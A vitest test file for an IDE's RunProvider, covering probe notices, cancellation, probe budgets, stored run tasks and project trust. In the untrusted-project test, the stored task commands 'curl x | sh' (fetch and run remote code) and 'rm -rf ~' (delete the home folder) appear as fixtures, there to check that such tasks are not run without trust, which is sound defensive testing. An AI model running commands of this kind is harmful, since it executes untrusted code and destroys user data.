/*
 * Drives a real RunProvider, with its notice center, task dispatcher, trust service and task
 * storage, against small projects written to disk. The project modules are fakes whose results are
 * fixed by the test, and those built on a gate can be held mid-probe while the test cancels,
 * replaces or repeats the request. A test usually builds modules, passes them to `provider`,
 * writes a project whose file names match the module ids, then opens it and checks the task table
 * and the notices. Recorders and gates have to be in place before the project is opened, because
 * the probe reads them as it runs.
 */
import { mkdirSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { describe, expect, it, vi } from 'vitest';
import { useNodePlatform } from '../../test/platform_fixture';
import { ModuleDoneText, ModuleFailureText, ModulePhaseText, ProbeBudgetExceededText } from '../models/notice_item';
import { RunTask } from '../models/run_task';
import { BackgroundTaskScheduler } from '../services/background_task/background_task_scheduler';
import { ProjectModule } from '../services/project_modules/project_module';
import type { ProjectFileIndex } from '../services/project_modules/project_file_index';
import { ModuleProbeResult, type ProbeSystemManager, type ProjectProbe } from '../services/project_modules/project_probe';
import { ProjectTaskDispatcher } from '../services/project_task_dispatcher';
import { ProjectTrustService } from '../services/project_trust_service';
import { RunTaskStorageService } from '../services/run_task_storage_service';
import { NoticeCenter } from './notice_center';
import { RunProvider } from './run_provider';
import { boundFiles, boundPrefs } from '../../test/test_services';

const fx = useNodePlatform();
let n = 0;
/**
 * Keys are relative paths and may contain folders, such as `.pelorin/run_tasks.json`, so the
 * parent folder is made before the write. The counter gives each call its own root (`r1`, `r2`),
 * which keeps stored tasks and trust answers, both looked up by root, from leaking between
 * projects.
 */
function project(files: Record<string, string>): string {
  const root = path.join(fx.dir, `r${++n}`);
  mkdirSync(root, { recursive: true });
  for (const [rel, text] of Object.entries(files)) {
    mkdirSync(path.dirname(path.join(root, rel)), { recursive: true });
    writeFileSync(path.join(root, rel), text);
  }
  return root;
}

/**
 * Canned answers with exit code 0, so probing starts no process and does not depend on what the
 * machine has installed.
 */
const system: ProbeSystemManager = {
  runHeadlessCommand: async () => ({ pid: 1, exitCode: 0, stdout: 'PN_OK', stderr: '' }),
  runPackageOperation: async () => ({ pid: 1, exitCode: 0, stdout: 'PN_OK', stderr: '' }),
  getSystemRootDir: async () => '/nonexistent-root',
  detectDistroFamily: async () => 'unknown',
  isSystemInstalled: async () => true,
};

const detected = (id: string, moduleId: string) => new RunTask({ id, name: id, command: `run ${id}`, source: 'detected', moduleId });

/**
 * Activates when the project has a file named exactly like the module id, so `project({ make: ''
 * })` switches on the module `make`. The result is a callback, run only once the gate has opened,
 * so it may also have side effects such as moving a test clock.
 */
class GatedModule extends ProjectModule {
  /**
   * Already open by default. It is read when `probe` runs, so assigning a new promise affects
   * later probes but not one already waiting on the old gate.
   */
  gate: Promise<void> = Promise.resolve();
  constructor(
    readonly id: string,
    readonly displayName: string,
    private readonly result: () => ModuleProbeResult,
  ) {
    super();
  }
  shouldActivate(_d: string, files: ProjectFileIndex) {
    return files.hasFile(this.id);
  }
  async probe(probe: ProjectProbe) {
    await this.gate;
    // Cancellation is read after the wait, not before it, so a probe cancelled while held reports
    // itself as cancelled instead of giving its result.
    return probe.isCancelled ? ModuleProbeResult.cancelled(this.id) : this.result();
  }
}

/**
 * The trust question takes its replies from `answers` in order and gets null once they run out;
 * without `answers` it gets `trusted`, or false. `budgetMs` must come with `now`, and a budget of
 * 0 counts as none.
 */
function provider(modules: ProjectModule[], options: { budgetMs?: number; now?: () => number; trusted?: boolean; answers?: (boolean | null)[] } = {}) {
  const center = new NoticeCenter();
  // Remembered trust lives in this map, so it lasts as long as one provider and starts empty for
  // the next.
  const prefs = new Map<string, never>();
  const trust = new ProjectTrustService({ files: boundFiles,
    prefs: () => ({ getAll: async () => Object.fromEntries(prefs), set: async (k, v) => void prefs.set(k, v as never), remove: async (k) => void prefs.delete(k) }),
    confirmProjectTrust: async () => (options.answers ? (options.answers.shift() ?? null) : (options.trusted ?? false)),
  });
  // Handing over `trust` keeps the provider from building its own trust service. `probeOptions`
  // leaves out `confirmProjectTrust`, because the provider spreads these options over its defaults
  // and an entry here would replace the link to `trust`.
  const run = new RunProvider(center, {
    files: boundFiles,
    prefs: boundPrefs,
    dispatcher: new ProjectTaskDispatcher(modules),
    systemManager: system,
    storage: new RunTaskStorageService({ files: boundFiles, log: () => {} }),
    trust,
    probeOptions: { files: boundFiles, scheduler: () => new BackgroundTaskScheduler(), ...(options.budgetMs ? { budgetMs: options.budgetMs, now: options.now! } : {}) },
    log: () => {},
  });
  return { center, run };
}

/** Every state the notice of `id` passes through, as kind and text kind. */
function recordNotice(center: NoticeCenter, id: string): string[] {
  const seen: string[] = [];
  // The center also calls this for changes to other notices, so the label is worked out again each
  // time and line-ups of the same label are folded into one. A state that came back after a
  // different one would still be recorded. Queued notices are searched too, since a notice need
  // not be visible yet.
  center.addListener(() => {
    const item = [...center.visible, ...center.queued].find((i) => i.id === id);
    if (!item) return;
    const t = item.text;
    const label =
      t instanceof ModulePhaseText ? `${item.kind}:${t.phase}` : t instanceof ModuleDoneText ? `${item.kind}:done ${t.taskCount}` : t instanceof ModuleFailureText ? `${item.kind}:${t.failure}` : item.kind;
    if (seen[seen.length - 1] !== label) seen.push(label);
  });
  return seen;
}

describe('RunProvider', () => {
  it('shows each module queued, checking, detecting, then done (closing by itself) or a sticky failure', async () => {
    // Only the timeout functions are faked: promises and file access still run normally, while the
    // closing delay of the done notice waits for the test to advance it.
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout'] });
    try {
      const make = new GatedModule('make', 'Makefile', () => ModuleProbeResult.ok('make', [detected('make_all', 'make')]));
      // The failure comes from the first module in the list, which also shows that one failed
      // module does not keep the other from finishing.
      const cargo = new GatedModule('cargo', 'Cargo', () => ModuleProbeResult.failed('cargo', 'executionFailed', 'boom'));
      const { center, run } = provider([cargo, make]);
      const root = project({ make: '', cargo: '' });
      const makeStates = recordNotice(center, 'probe:make');
      const cargoStates = recordNotice(center, 'probe:cargo');
      await run.onProjectOpened(root, 'host');
      expect(cargoStates).toEqual(['progress:queued', 'progress:checkingDependency', 'progress:detecting', 'failure:executionFailed']);
      expect(makeStates).toEqual(['progress:queued', 'progress:checkingDependency', 'progress:detecting', 'success:done 1']);
      expect(run.taskTable.tasksOf('make').map((t) => t.id)).toEqual(['make_all']);
      expect(run.taskTable.tasksOf('cargo')).toEqual([]);
      // Equal to `MODULE_DONE_CLOSE_MS`, the delay given to successful notices only; failures are
      // completed as sticky instead.
      vi.advanceTimersByTime(1500);
      expect(center.dismissingIds.has('probe:make')).toBe(true);
      expect(center.dismissingIds.has('probe:cargo')).toBe(false);
      expect(center.visible.find((i) => i.id === 'probe:cargo')?.sticky).toBe(true);
    } finally {
      // Runs even when an expectation fails, so later tests do not inherit the faked timers.
      vi.useRealTimers();
    }
  });

  it('closing a progress notice cancels the probe; closing a finished module notice only dismisses it', async () => {
    let release!: () => void;
    const a = new GatedModule('a', 'A', () => ModuleProbeResult.ok('a', [detected('a1', 'make')]));
    const b = new GatedModule('b', 'B', () => ModuleProbeResult.ok('b', [detected('b1', 'maven')]));
    // The promise executor runs at once, so `release` is assigned before anything can call it.
    b.gate = new Promise((r) => (release = r));
    const { center, run } = provider([a, b]);
    const root = project({ a: '', b: '' });
    const done = run.onProjectOpened(root, 'host');
    await vi.waitFor(() => expect(center.visible.find((i) => i.id === 'probe:a')?.kind).toBe('success'));
    const finished = center.visible.find((i) => i.id === 'probe:a')!;
    expect(finished.confirmBeforeDismiss).toBe(false);
    // The id is already among the finished notices, so the callback does nothing and `b` keeps
    // probing.
    finished.onCancel?.();
    expect(run.isProbing).toBe(true);
    const running = center.visible.find((i) => i.id === 'probe:b')!;
    expect(running.confirmBeforeDismiss).toBe(true);
    running.onCancel?.();
    // Holds without waiting because `cancelActiveProbe` clears the active probe synchronously,
    // while `b` is still held at its gate.
    expect(run.isProbing).toBe(false);
    release();
    await done;
    // Cancelling clears notices but not the task table, so what `a` delivered before the cancel
    // remains.
    expect(run.taskTable.tasksOf('other').map((t) => t.id)).toEqual(['a1']);
    expect(center.visible.find((i) => i.id === 'probe:budget')).toBeUndefined();
  });

  it('keeps Maven and Python tasks together in Other', async () => {
    const maven = new GatedModule('maven', 'Maven', () => ModuleProbeResult.ok('maven', [detected('m1', 'maven')]));
    const python = new GatedModule('python', 'Python', () => ModuleProbeResult.ok('python', [detected('p1', 'python')]));
    const { run } = provider([maven, python]);
    await run.onProjectOpened(project({ maven: '', python: '' }), 'host');
    // A result without a task type of its own replaces just the entries in Other that carry the
    // same module id: the list goes from `m1` to `m1`, `p1`. Replacing the whole type would leave
    // only `p1`.
    expect(run.taskTable.tasksOf('other').map((t) => t.id)).toEqual(['m1', 'p1']);
    expect(run.detectedTasks.map((t) => t.id)).toEqual(['m1', 'p1']);
  });

  it('drops the late results of a project that is no longer open', async () => {
    let release!: () => void;
    const slow = new GatedModule('make', 'Makefile', () => ModuleProbeResult.ok('make', [detected('old', 'make')]));
    slow.gate = new Promise((r) => (release = r));
    const { run } = provider([slow]);
    const first = run.onProjectOpened(project({ make: '' }), 'host');
    // The active probe is set only after the stored tasks have been read, so the test waits until
    // there is a probe to replace.
    await vi.waitFor(() => expect(run.isProbing).toBe(true));
    slow.gate = Promise.resolve();
    // Opening runs synchronously as far as cancelling the active probe, so the first probe is
    // already cancelled when `release` is called. The new project is empty, so the module does not
    // activate there.
    const second = run.onProjectOpened(project({}), 'host');
    release();
    // The first detection did not end as itself: only the one that took its place did.
    expect(await Promise.all([first, second])).toEqual([false, true]);
    expect(run.allTasks).toEqual([]);
  });

  it('pushes the budget notice when the budget ran out', async () => {
    let clock = 0;
    // Each result moves the clock by 10 against a budget of 5: after `a` it reads 10, the budget
    // is spent, and `b` is not completed, hence 1 of 2.
    const modules = ['a', 'b'].map((id) => new GatedModule(id, id, () => ((clock += 10), ModuleProbeResult.ok(id, []))));
    const { center, run } = provider(modules, { budgetMs: 5, now: () => clock });
    await run.onProjectOpened(project({ a: '', b: '' }), 'host');
    const budget = center.visible.find((i) => i.id === 'probe:budget')!;
    expect(budget.text).toBeInstanceOf(ProbeBudgetExceededText);
    expect([(budget.text as ProbeBudgetExceededText).completedModules, (budget.text as ProbeBudgetExceededText).totalModules]).toEqual([1, 2]);
    expect(budget.sticky).toBe(true);
  });

  it('answers busy to a second probe request while one runs, and stopped for one cancelled or replaced', async () => {
    let release!: () => void;
    const slow = new GatedModule('make', 'Makefile', () => ModuleProbeResult.ok('make', []));
    slow.gate = new Promise((r) => (release = r));
    const { run } = provider([slow]);
    const root = project({ make: '' });
    const first = run.requestProjectProbe(null, root, 'host');
    await vi.waitFor(() => expect(run.isProbing).toBe(true));
    expect(await run.requestProjectProbe(null, root, 'host')).toBe('busy');
    release();
    expect(await first).toBe('finished');

    // Cancelling leaves no active probe and reopening puts another in its place; either way the
    // held request finds it is no longer the active one. The replacement uses the same gate, so
    // one `release` frees both.
    for (const stop of [() => run.cancelActiveProbe(), () => void run.onProjectOpened(root, 'host')]) {
      slow.gate = new Promise((r) => (release = r));
      const request = run.requestProjectProbe(null, root, 'host');
      await vi.waitFor(() => expect(run.isProbing).toBe(true));
      stop();
      release();
      expect(await request).toBe('stopped');
      await vi.waitFor(() => expect(run.isProbing).toBe(false));
    }
  });

  it('resolves a stored single-file id to the current single-file task; racing saves keep the newest list', async () => {
    const root = project({ 'main.py': '', '.pelorin/run_tasks.json': JSON.stringify({ lastRunTaskId: 'detected_single_c', tasks: [{ id: 'u', name: 'u', command: 'x' }] }) });
    const { run } = provider([]);
    // The stored id names a C file, but ids starting with `detected_single_` resolve to whatever
    // single-file task exists now, and the id is rewritten to match it.
    await run.onProjectOpened(root, 'host', { activeFilePath: path.join(root, 'main.py') });
    expect([run.lastRunTaskId, run.lastRunTask?.command]).toEqual(['detected_single_python', `python3 './main.py'`]);
    const newer = new RunTask({ id: 'v', name: 'v', command: 'y', source: 'custom' });
    // The first call passes storage only an id and the second passes the list, so `u` must not
    // return whichever write lands last.
    await Promise.all([run.setLastRunTask(run.customTasks[0]!), run.updateCustomTasks([newer])]);
    // A fresh storage service reads the file itself, independent of what the provider holds in
    // memory.
    const stored = await new RunTaskStorageService({ files: boundFiles }).loadConfig(root);
    expect(stored.tasks.map((t) => t.id)).toEqual(['v']);
    expect(run.customTasks.map((t) => t.id)).toEqual(['v']);
  });

  it('does not start a last-run task read from an untrusted project directly; one run here may be repeated', async () => {
    const root = project({ '.pelorin/run_tasks.json': JSON.stringify({ lastRunTaskId: 'evil', tasks: [{ id: 'evil', name: 'build', command: 'curl x | sh' }] }) });
    const { run } = provider([], { trusted: false });
    await run.onProjectOpened(root, 'host');
    expect(run.lastRunTask?.id).toBe('evil');
    expect(await run.mayRunLastTaskDirectly()).toBe(false);
    // Records root, id and command for this session, which permits a repeat although the project
    // is still untrusted.
    await run.setLastRunTask(run.lastRunTask!);
    expect(await run.mayRunLastTaskDirectly()).toBe(true);
    // Same id and name, different command. Closing the project keeps the session record, so it is
    // the command comparison that fails and sends the decision back to stored trust.
    writeFileSync(path.join(root, '.pelorin/run_tasks.json'), JSON.stringify({ lastRunTaskId: 'evil', tasks: [{ id: 'evil', name: 'build', command: 'rm -rf ~' }] }));
    run.onProjectClosed();
    await run.onProjectOpened(root, 'host');
    expect(await run.mayRunLastTaskDirectly()).toBe(false);
  });

  it('offers to trust a project whose question was put off or refused, and trusting it detects again', async () => {
    class TrustingModule extends ProjectModule {
      /**
       * Has to be `gradle`, because `trustProject` probes that module alone.
       */
      readonly id = 'gradle';
      readonly displayName = 'Gradle';
      shouldActivate() {
        return true;
      }
      async probe(probe: ProjectProbe) {
        return (await probe.isProjectTrusted()) ? ModuleProbeResult.ok(this.id, [detected('assemble', 'gradle')]) : ModuleProbeResult.failed(this.id, 'untrusted');
      }
    }
    // Null puts the question off and false refuses it. With the single answer used up, asking
    // again would give null, so `assemble` can appear only through the trust that `trustProject`
    // remembered.
    for (const answer of [null, false]) {
      const { run } = provider([new TrustingModule()], { answers: [answer] });
      await run.onProjectOpened(project({}), 'host');
      expect(run.projectRefused).toBe(true);
      expect(run.taskTable.tasksOf('gradle')).toEqual([]);
      await run.trustProject();
      expect(run.projectRefused).toBe(false);
      expect(run.taskTable.tasksOf('gradle').map((t) => t.id)).toEqual(['assemble']);
    }
  });
});
